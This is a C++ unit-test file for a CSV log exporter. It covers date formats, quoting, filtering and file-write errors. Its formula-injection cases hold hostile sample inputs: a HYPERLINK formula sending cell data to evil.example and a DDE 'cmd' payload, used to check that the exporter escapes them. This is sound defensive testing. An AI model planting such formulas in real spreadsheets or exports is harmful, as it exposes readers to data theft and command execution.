/*
 * Checks the CSV log first as rows and then as a file. The row cases hand one message to
 * appendCsvRows and compare the returned count and the exact bytes: date texts, quoting, doubled
 * quotes and the apostrophe before formulas. The file tests run writeCsvLog in a temporary folder
 * and look at its result, the file on disk and the activity log it reports to. That log is opened
 * before each file test and has to be closed before its text is read. Expected local times are
 * those of US Eastern time.
 */
#include <gtest/gtest.h>

#include <csignal>
#include <ostream>
#include <string>
#include <vector>

#ifndef _WIN32
#include <sys/resource.h>
#include <sys/wait.h>
#include <unistd.h>
#endif

#include "core/log/activity_log.h"
#include "core/reports/csv_log.h"
#include "report_fixtures.h"

namespace corvane {
namespace {

using testing::FixtureMessage;
using testing::makeMessageList;
using testing::readFile;
using testing::TempFolder;
using testing::writeFile;

// The header for the default columns and the comma, which a file holds even when no message passes
// the filter.
constexpr const char* kHeader = "Date,ShortDate,From,To,Subject,MessageID\r\n";

// The default subject holds a comma, so the rows that use it also show that a delimiter inside a
// quoted cell is left alone. The folder stays at the fixture's default, which the mask of
// csvSettings lets through; tests change it to have a message left out.
FixtureMessage message(std::string id, DateSerial when, std::vector<std::string> recipients,
                       std::string subject = "Net report, week 11", std::string sender = "N0CALL") {
    FixtureMessage m;
    m.id = std::move(id);
    m.dateTime = when;
    m.sender = std::move(sender);
    m.subject = std::move(subject);
    m.recipients = std::move(recipients);
    return m;
}

// One message with the two settings that shape its rows. Time mode 1 writes UTC with a Z, 2 writes
// local time without it. The count is kept apart from the text because it is checked against the
// return value of appendCsvRows.
struct RowCase {
    const char* name;
    FixtureMessage message;
    bool combine;
    int32_t timeMode;
    int64_t rows;
    std::string expected;
};

// Cases print as their names in test output.
void PrintTo(const RowCase& c, std::ostream* os) {
    *os << c.name;
}

// Carries both suites below, the general row format and the formula rule.
class CsvRowsTest : public ::testing::TestWithParam<RowCase> {};

// The rows are appended to the string and their number is returned. The two are compared
// separately, so a right text with a wrong count still fails.
TEST_P(CsvRowsTest, RowsAsSpecified) {
    const RowCase& c = GetParam();
    MessageList list = makeMessageList({c.message});
    std::string out;
    EXPECT_EQ(appendCsvRows(out, list, list[0], c.combine, c.timeMode), c.rows);
    EXPECT_EQ(out, c.expected);
}

// The same UTC clock time on either side of the US change of 10 March 2024. In local time they
// become 10:05 and 09:05, so a fixed offset could not satisfy both.
const DateSerial kSpring = serialFromDateTime(2024, 3, 15, 14, 5, 0); // EDT, UTC-4
const DateSerial kWinter = serialFromDateTime(2024, 1, 15, 14, 5, 0); // EST, UTC-5

// LocalAcrossMidnight takes 02:30 UTC on 1 March back five hours to 21:30 on 29 February, and both
// date cells must follow. Without recipients a combined row has an empty To cell, while the
// per-recipient form gives no row and returns 0. For ShortDateRounding, midnight less 0.45 s plus
// 0.49 is already the 16th, but plus 0.4 is still 23:59; with 0.3 s both sums pass midnight. A
// zero date is not shifted to local time and prints as zeros.
INSTANTIATE_TEST_SUITE_P(
    Csv, CsvRowsTest,
    ::testing::Values(
        RowCase{"CombinedUtc", message("ABC123", kSpring, {"a", "b", "c"}), true, 1, 1,
                "\"2024-03-15 14:05Z\",\"202403151405\",\"N0CALL\",\"a;b;c\","
                "\"Net report, week 11\",ABC123\r\n"},
        RowCase{"CombinedLocalSummer", message("ABC123", kSpring, {"a"}), true, 2, 1,
                "\"2024-03-15 10:05\",\"202403151005\",\"N0CALL\",\"a\","
                "\"Net report, week 11\",ABC123\r\n"},
        RowCase{"CombinedLocalWinter", message("W1", kWinter, {"a"}), true, 2, 1,
                "\"2024-01-15 09:05\",\"202401150905\",\"N0CALL\",\"a\","
                "\"Net report, week 11\",W1\r\n"},
        RowCase{"LocalAcrossMidnight",
                message("D1", serialFromDateTime(2024, 3, 1, 2, 30, 0), {"a"}), true, 2, 1,
                "\"2024-02-29 21:30\",\"202402292130\",\"N0CALL\",\"a\","
                "\"Net report, week 11\",D1\r\n"},
        RowCase{"PerRecipient", message("ABC123", kSpring, {"a", "b", "c"}), false, 1, 3,
                "\"2024-03-15 14:05Z\",\"202403151405\",\"N0CALL\",\"a\",\"Net report, week "
                "11\",ABC123\r\n"
                "\"2024-03-15 14:05Z\",\"202403151405\",\"N0CALL\",\"b\",\"Net report, week "
                "11\",ABC123\r\n"
                "\"2024-03-15 14:05Z\",\"202403151405\",\"N0CALL\",\"c\",\"Net report, week "
                "11\",ABC123\r\n"},
        RowCase{"NoRecipientCombined", message("N1", kSpring, {}), true, 1, 1,
                "\"2024-03-15 14:05Z\",\"202403151405\",\"N0CALL\",\"\","
                "\"Net report, week 11\",N1\r\n"},
        RowCase{"NoRecipientPerRecipient", message("N1", kSpring, {}), false, 1, 0, ""},
        // Quotes inside fields are doubled; the bare id is quoted only when it must be.
        RowCase{
            "QuotesDoubled",
            message("ID,\"7\"", kSpring, {"\"Ops\" <ops@x.org>", "b"}, "Say \"hi\"; bye", "\"K1\""),
            true, 1, 1,
            "\"2024-03-15 14:05Z\",\"202403151405\",\"\"\"K1\"\"\","
            "\"\"\"Ops\"\" <ops@x.org>;b\",\"Say \"\"hi\"\"; bye\",\"ID,\"\"7\"\"\"\r\n"},
        RowCase{"IdWithSemicolonStaysBare", message("A;B", kSpring, {"a"}, "s"), true, 1, 1,
                "\"2024-03-15 14:05Z\",\"202403151405\",\"N0CALL\",\"a\",\"s\",A;B\r\n"},
        // ShortDate takes its date from splitDate (T + 0.49) and its time from
        // T + 0.4: 0.45 s before midnight the two disagree, as specified.
        RowCase{"ShortDateRounding",
                message("R1", serialFromDateTime(2024, 3, 16, 0, 0, 0) - 0.45, {"a"}, "s"), true, 1,
                1, "\"2024-03-16 00:00Z\",\"202403162359\",\"N0CALL\",\"a\",\"s\",R1\r\n"},
        RowCase{"ShortDateCarriesOver",
                message("R2", serialFromDateTime(2024, 3, 16, 0, 0, 0) - 0.3, {"a"}, "s"), true, 1,
                1, "\"2024-03-16 00:00Z\",\"202403160000\",\"N0CALL\",\"a\",\"s\",R2\r\n"},
        RowCase{"ZeroDate", message("Z1", 0, {"a"}, "s"), true, 2, 1,
                "\"   0-00-00 00:00\",\"000000000000\",\"N0CALL\",\"a\",\"s\",Z1\r\n"}),
    [](const ::testing::TestParamInfo<RowCase>& info) { return std::string(info.param.name); });

// A remote station's text that starts like a spreadsheet formula gets a
// leading apostrophe, inside the quotes where the field is quoted; nothing
// else of the row changes.
#define ROW_HEAD "\"2024-03-15 14:05Z\",\"202403151405\","
// The cases cover =, +, -, @, tab and carriage return at the start of a cell. The rule looks at
// the first character only, so a plain "-42" gets the apostrophe as well, while a text that starts
// with a quote does not: "=1 with its leading quote just has that quote doubled. An apostrophe
// does not make a bare MessageID quoted, as '=1+1 shows; a comma or quote in the id does. An empty
// MessageID leaves nothing after the last comma.
INSTANTIATE_TEST_SUITE_P(
    CsvInjection, CsvRowsTest,
    ::testing::Values(
        RowCase{"SubjectEquals",
                message("I1", kSpring, {"a"}, "=HYPERLINK(\"http://evil.example/?\"&A1,\"click\")"),
                true, 1, 1,
                ROW_HEAD "\"N0CALL\",\"a\",\"'=HYPERLINK(\"\"http://evil.example/?\"\"&A1,"
                         "\"\"click\"\")\",I1\r\n"},
        RowCase{"SubjectPlus", message("I1", kSpring, {"a"}, "+1+cmd|' /C calc'!A0"), true, 1, 1,
                ROW_HEAD "\"N0CALL\",\"a\",\"'+1+cmd|' /C calc'!A0\",I1\r\n"},
        RowCase{"SubjectOnlyMinus", message("I1", kSpring, {"a"}, "-"), true, 1, 1,
                ROW_HEAD "\"N0CALL\",\"a\",\"'-\",I1\r\n"},
        RowCase{"SubjectNegativeNumber", message("I1", kSpring, {"a"}, "-42"), true, 1, 1,
                ROW_HEAD "\"N0CALL\",\"a\",\"'-42\",I1\r\n"},
        RowCase{"SubjectTab", message("I1", kSpring, {"a"}, "\t=1+1"), true, 1, 1,
                ROW_HEAD "\"N0CALL\",\"a\",\"'\t=1+1\",I1\r\n"},
        // The carriage return starts the cell and ends its first line; the
        // line after it starts like a formula as well.
        RowCase{"SubjectCarriageReturn", message("I1", kSpring, {"a"}, "\r=1+1"), true, 1, 1,
                ROW_HEAD "\"N0CALL\",\"a\",\"'\r'=1+1\",I1\r\n"},
        RowCase{"SubjectInnerSignsStay", message("I1", kSpring, {"a"}, "Net = 5 + -3 @ 10"), true,
                1, 1, ROW_HEAD "\"N0CALL\",\"a\",\"Net = 5 + -3 @ 10\",I1\r\n"},
        RowCase{"SubjectLeadingQuoteThenEquals", message("I1", kSpring, {"a"}, "\"=1"), true, 1, 1,
                ROW_HEAD "\"N0CALL\",\"a\",\"\"\"=1\",I1\r\n"},
        RowCase{"Sender", message("I1", kSpring, {"a"}, "s", "@SUM(1+1)"), true, 1, 1,
                ROW_HEAD "\"'@SUM(1+1)\",\"a\",\"s\",I1\r\n"},
        RowCase{"EachRecipientRow", message("I1", kSpring, {"-x", "y", "+z"}, "s"), false, 1, 3,
                ROW_HEAD "\"N0CALL\",\"'-x\",\"s\",I1\r\n" ROW_HEAD
                         "\"N0CALL\",\"y\",\"s\",I1\r\n" ROW_HEAD
                         "\"N0CALL\",\"'+z\",\"s\",I1\r\n"},
        // The combined cell is one cell: only its start counts.
        RowCase{"CombinedRecipientsFirst", message("I1", kSpring, {"=a", "=b"}, "s"), true, 1, 1,
                ROW_HEAD "\"N0CALL\",\"'=a;=b\",\"s\",I1\r\n"},
        RowCase{"CombinedRecipientsLater", message("I1", kSpring, {"a", "=b"}, "s"), true, 1, 1,
                ROW_HEAD "\"N0CALL\",\"a;=b\",\"s\",I1\r\n"},
        RowCase{"BareMessageId", message("=1+1", kSpring, {"a"}, "s"), true, 1, 1,
                ROW_HEAD "\"N0CALL\",\"a\",\"s\",'=1+1\r\n"},
        RowCase{"QuotedMessageId", message("-1,\"x\"", kSpring, {"a"}, "s"), true, 1, 1,
                ROW_HEAD "\"N0CALL\",\"a\",\"s\",\"'-1,\"\"x\"\"\"\r\n"},
        RowCase{"EmptyFields", message("", kSpring, {""}, "", ""), true, 1, 1,
                ROW_HEAD "\"\",\"\",\"\",\r\n"}),
    [](const ::testing::TestParamInfo<RowCase>& info) { return std::string(info.param.name); });
#undef ROW_HEAD

// Lets Inbox and Sent Items through without date limits, so a test narrows only the part it is
// about. Messages in other folders, such as Drafts or Deleted Items, are filtered out.
ProgramSettings csvSettings(bool combine = true, int32_t timeMode = 1) {
    ProgramSettings settings;
    settings.combineRecipients = combine;
    settings.timeMode = timeMode;
    settings.folderMask = folderBit(FolderFlag::Inbox) | folderBit(FolderFlag::SentItems);
    settings.noStartLimit = true;
    settings.noEndLimit = true;
    return settings;
}

// Gives each test its own folder, which holds both the CSV file and the activity log that
// writeCsvLog reports to.
class CsvFileTest : public ::testing::Test {
  protected:
    // The folder is a member, so it is created before SetUp and destroyed after TearDown: the log
    // is opened and closed while its folder exists.
    void SetUp() override { openActivityLog(folder.folder()); }
    void TearDown() override { closeActivityLog(); }
    // Closes the log before reading it, so that its lines are in the file. Call it after the last
    // step that should be logged, and keep the result if it is needed twice. TearDown closes the
    // log once more, so closing a closed log has to work.
    std::string log() {
        closeActivityLog();
        return readFile(folder.file("LogFile.txt"));
    }
    TempFolder folder;
};

// The latest message comes first in the list and must stay first in the file: rows follow the list
// and are not sorted by date. One row per recipient is chosen, so M3 gives two rows and M1 one,
// which makes the count 3.
TEST_F(CsvFileTest, WritesFilteredEntriesInListOrder) {
    std::vector<FixtureMessage> messages = {
        message("M3", kSpring + 120, {"x", "y"}, "third"),
        message("M1", kSpring, {"z"}, "first"),
        message("M2", kSpring + 60, {"w"}, "second"),
    };
    messages[2].folder = FolderFlag::Drafts; // not in the mask
    MessageList list = makeMessageList(messages);
    std::string path = folder.file("log.csv");
    ProgramSettings settings = csvSettings(false);
    CsvResult result = writeCsvLog(path, list, settings);
    ASSERT_TRUE(result.ok) << result.error;
    EXPECT_EQ(result.rows, 3);
    EXPECT_EQ(readFile(path),
              std::string(kHeader) +
                  "\"2024-03-15 14:07Z\",\"202403151407\",\"N0CALL\",\"x\",\"third\",M3\r\n"
                  "\"2024-03-15 14:07Z\",\"202403151407\",\"N0CALL\",\"y\",\"third\",M3\r\n"
                  "\"2024-03-15 14:05Z\",\"202403151405\",\"N0CALL\",\"z\",\"first\",M1\r\n");
    // The log names the full path and ends the line right after it.
    EXPECT_NE(log().find("Successfully created " + path + "\r\n"), std::string::npos);
}

// The start limit of 1 February falls between the two messages, so the one of 15 January is
// dropped and the one of 15 March stays.
TEST_F(CsvFileTest, DateLimitsChooseTheRows) {
    MessageList list =
        makeMessageList({message("M1", kSpring, {"a"}), message("M2", kWinter, {"b"})});
    ProgramSettings settings = csvSettings();
    settings.noStartLimit = false;
    settings.startLimit = serialFromDateTime(2024, 2, 1, 0, 0, 0);
    std::string path = folder.file("log.csv");
    CsvResult result = writeCsvLog(path, list, settings);
    ASSERT_TRUE(result.ok);
    EXPECT_EQ(result.rows, 1);
    // The MessageID is the last cell and written bare, so the comma before it and the line end
    // after it pin the match to that cell.
    EXPECT_NE(readFile(path).find(",M1\r\n"), std::string::npos);
    EXPECT_EQ(readFile(path).find(",M2\r\n"), std::string::npos);
}

// An empty list and a list whose only message is outside the folder mask must end alike: a
// successful result with no rows and a file holding just the header. Both rounds use the same
// path, so the second also writes over the first file.
TEST_F(CsvFileTest, NothingToWriteGivesTheHeaderOnly) {
    for (bool empty : {true, false}) {
        std::vector<FixtureMessage> messages;
        if (!empty) {
            messages.push_back(message("D", kSpring, {"a"}));
            messages.back().folder = FolderFlag::DeletedItems;
        }
        MessageList list = makeMessageList(messages);
        std::string path = folder.file("log.csv");
        CsvResult result = writeCsvLog(path, list, csvSettings());
        ASSERT_TRUE(result.ok);
        EXPECT_EQ(result.rows, 0);
        EXPECT_EQ(readFile(path), kHeader);
    }
}

// Folders on the way to the file are not created. The failure has to reach the caller, in an error
// that names the path, and the activity log as well.
TEST_F(CsvFileTest, MissingFolderIsReported) {
    MessageList list = makeMessageList({message("M1", kSpring, {"a"})});
    std::string path = folder.file("no/such/folder/log.csv");
    CsvResult result = writeCsvLog(path, list, csvSettings());
    EXPECT_FALSE(result.ok);
    EXPECT_NE(result.error.find(path), std::string::npos) << result.error;
    EXPECT_FALSE(std::filesystem::exists(path));
    // Read once into a variable, because both the presence of the failure line and the absence of
    // a success line are checked.
    std::string text = log();
    EXPECT_NE(text.find("Unable to create file: " + path + "\r\n"), std::string::npos) << text;
    EXPECT_EQ(text.find("Successfully created"), std::string::npos);
}

#ifndef _WIN32
// A full disk, simulated by a file size limit in a child process: the write
// fails, the failure is reported, and the previous file is untouched.
TEST_F(CsvFileTest, WriteErrorKeepsThePreviousFile) {
    std::string path = folder.file("log.csv");
    writeFile(path, "previous contents\r\n");
    // The rows must outgrow the limit set below. The two date cells alone take 35 bytes a row, so
    // 20000 rows come to at least 700000 bytes against 65536.
    MessageList list = makeMessageList(testing::numberedMessages(20000, 2));
    // The limit holds for a whole process and would hit later tests too, so it is set in a child.
    // The child starts with a copy of the list and the open log.
    pid_t pid = ::fork();
    ASSERT_GE(pid, 0);
    if (pid == 0) {
        // By default this signal ends the process when a file passes the limit. With it ignored,
        // the write returns an error instead, which is the path under test.
        std::signal(SIGXFSZ, SIG_IGN);
        // Soft and hard limit are both 64 KiB, counted for each file the child writes.
        rlimit limit{64 * 1024, 64 * 1024};
        ::setrlimit(RLIMIT_FSIZE, &limit);
        CsvResult result = writeCsvLog(path, list, csvSettings());
        // Assertions in the child would not reach the parent's test results, so the outcome
        // travels as the exit status, 0 for a reported failure. Leaving through _exit skips
        // TearDown, destructors and the remaining tests, which belong to the parent.
        bool reported = !result.ok && result.error.find(path) != std::string::npos;
        ::_exit(reported ? 0 : 1);
    }
    int status = 0;
    ASSERT_EQ(::waitpid(pid, &status, 0), pid);
    // The exit status means something only if the child ended by itself; a child killed by a
    // signal fails here.
    ASSERT_TRUE(WIFEXITED(status));
    EXPECT_EQ(WEXITSTATUS(status), 0) << "the write failure was not reported";
    // Writing into log.csv directly would have lost this text before the error came up.
    EXPECT_EQ(readFile(path), "previous contents\r\n");
    // No temporary file is left behind.
    EXPECT_EQ(std::distance(std::filesystem::directory_iterator(folder.path()),
                            std::filesystem::directory_iterator()),
              2); // log.csv and LogFile.txt
}
#endif

} // namespace
} // namespace corvane
